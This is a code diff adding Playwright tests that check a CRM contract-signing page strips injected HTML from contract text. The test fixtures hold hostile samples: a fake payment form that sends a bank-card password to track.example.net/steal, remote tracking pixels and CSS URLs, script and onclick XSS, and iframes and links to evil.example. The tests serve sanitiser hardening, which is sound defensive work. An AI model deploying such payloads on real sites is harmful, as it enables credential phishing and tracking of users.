@@ -202,6 +202,67 @@ test('a contract text carrying markup shows without running any of it', async ({
   expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
 })
 
+test('a tampered contract text shows no form, input or button and loads no picture from another server', async ({ page, server }) => {
+  const token = await server.issueToken()
+  const tampered =
+    '<form action="https://track.example.net/steal"><label>银行卡密码</label><input name="pwd"><button type="submit">确认支付</button></form>' +
+    '<img src="https://track.example.net/p.gif?c=6002" alt="">' +
+    '<p style="background:url(https://track.example.net/b.png)">以上条款已阅</p>'
+  const updated = await fetch(`${server.url}/prod-api/crm/crmContract/update`, {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json', Authorization: 'Bearer ' + token.access_token },
+    body: JSON.stringify({ entity: { contractId: UNSIGNED, remark: tampered }, field: [] }),
+  })
+  expect((await updated.json()).code).toBe(0)
+  const remote: string[] = []
+  await page.route('**/*', (r) => (new URL(r.request().url()).hostname === 'track.example.net' ? (remote.push(r.request().url()), r.abort()) : r.continue()))
+
+  await openVerified(page, server, UNSIGNED)
+  await expect.poll(() => mainText(page)).toContain('以上条款已阅')
+  const content = page.locator('#content')
+  expect(await content.locator('form, input, button, style, label').count()).toBe(0)
+  expect(await content.innerText()).not.toContain('银行卡密码')
+  expect(await content.innerText()).not.toContain('确认支付')
+  expect(await content.locator('img').count()).toBe(0)
+  expect(await content.locator('[style*="url"]').count()).toBe(0)
+  // the page's own signing button is still the only one
+  expect(await page.getByRole('button').allInnerTexts()).toEqual(['我已阅读，开始签字'])
+  await page.waitForTimeout(300)
+  expect(remote).toEqual([])
+})
+
+test('the contract profile, case by case in the browser: text, tables and our own pictures stay, the rest goes', async ({ page, server }) => {
+  const DOT = 'data:image/png;base64,iVBORw0KGgo='
+  const cases: [string, string][] = [
+    ['<h2 style="text-align:center">培训合同</h2><p>共 <strong>100</strong> 元</p>', '<h2 style="text-align:center">培训合同</h2><p>共 <strong>100</strong> 元</p>'],
+    ['<table style="width:100%"><tbody><tr><th colspan="2">甲方</th></tr><tr><td>星河</td></tr></tbody></table>', '<table style="width:100%"><tbody><tr><th colspan="2">甲方</th></tr><tr><td>星河</td></tr></tbody></table>'],
+    ['<ol><li>一</li></ol><font color="red">注</font>', '<ol><li>一</li></ol><font color="red">注</font>'],
+    [`<img src="${DOT}" alt="甲方签字" style="height:80px">`, `<img src="${DOT}" alt="甲方签字" style="height:80px">`],
+    ['<img src="/upload/7/signature.png" alt="甲方签字">', '<img src="/upload/7/signature.png" alt="甲方签字">'],
+    ['<p>甲方<img src="https://track.example.net/p.gif"></p>', '<p>甲方</p>'],
+    ['<img srcset="https://track.example.net/p.gif 1x">', ''],
+    ['<img src="//track.example.net/p.gif">', ''],
+    ['<p>条款</p><form><label>密码</label><input name="pwd"><button>提交</button></form>', '<p>条款</p>'],
+    ['<p>a<input value="x"><button>确认</button><select><option>1</option></select>b</p>', '<p>ab</p>'],
+    ['<style>body{display:none}</style><p>条款</p>', '<p>条款</p>'],
+    ['<p style="background:url(https://track.example.net/b.png)">条款</p>', '<p>条款</p>'],
+    ['<div style="position: fixed; bottom: 0">签字</div>', '<div>签字</div>'],
+    ['<p><a href="https://evil.example/">点此签署</a></p>', '<p>点此签署</p>'],
+    ['<p id="start-sign" class="sign-button" onclick="alert(1)">条款</p>', '<p>条款</p>'],
+    ['<iframe src="https://evil.example/"></iframe><script>alert(1)</script><p>条款</p>', '<p>条款</p>'],
+    ['<svg><image href="https://track.example.net/p.gif"/></svg><p>条款</p>', '<p>条款</p>'],
+    ['<link rel="stylesheet" href="https://track.example.net/a.css"><video src="https://track.example.net/v.mp4">视频</video><p>条款</p>', '<p>条款</p>'],
+  ]
+  const signContent = cases.map(([html]) => `<section>${html}</section>`).join('')
+  await page.route('**/prod-api/crm/crmContract/getSignInfo', (r) => r.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, data: { signContent, signStatus: 1 } }) }))
+  await page.route('**/*', (r) => (new URL(r.request().url()).hostname === 'track.example.net' ? r.abort() : r.fallback()))
+  await seedTab(page, server, { signInfo: { contractId: String(SIGNED) } })
+  await page.goto(pageUrl(server, 'contract.html'))
+  await expect.poll(() => page.locator('#content > section').count()).toBe(cases.length)
+  const shown = await page.locator('#content > section').evaluateAll((sections) => sections.map((s) => s.innerHTML))
+  expect(shown).toEqual(cases.map(([, out]) => out))
+})
+
 test('signing: "请先签名" without a stroke; a stroke and "确定" at once signs; success, then the signed contract', async ({ page, server }) => {
   const notices = await watchNotices(page)
   await openVerified(page, server, UNSIGNED)
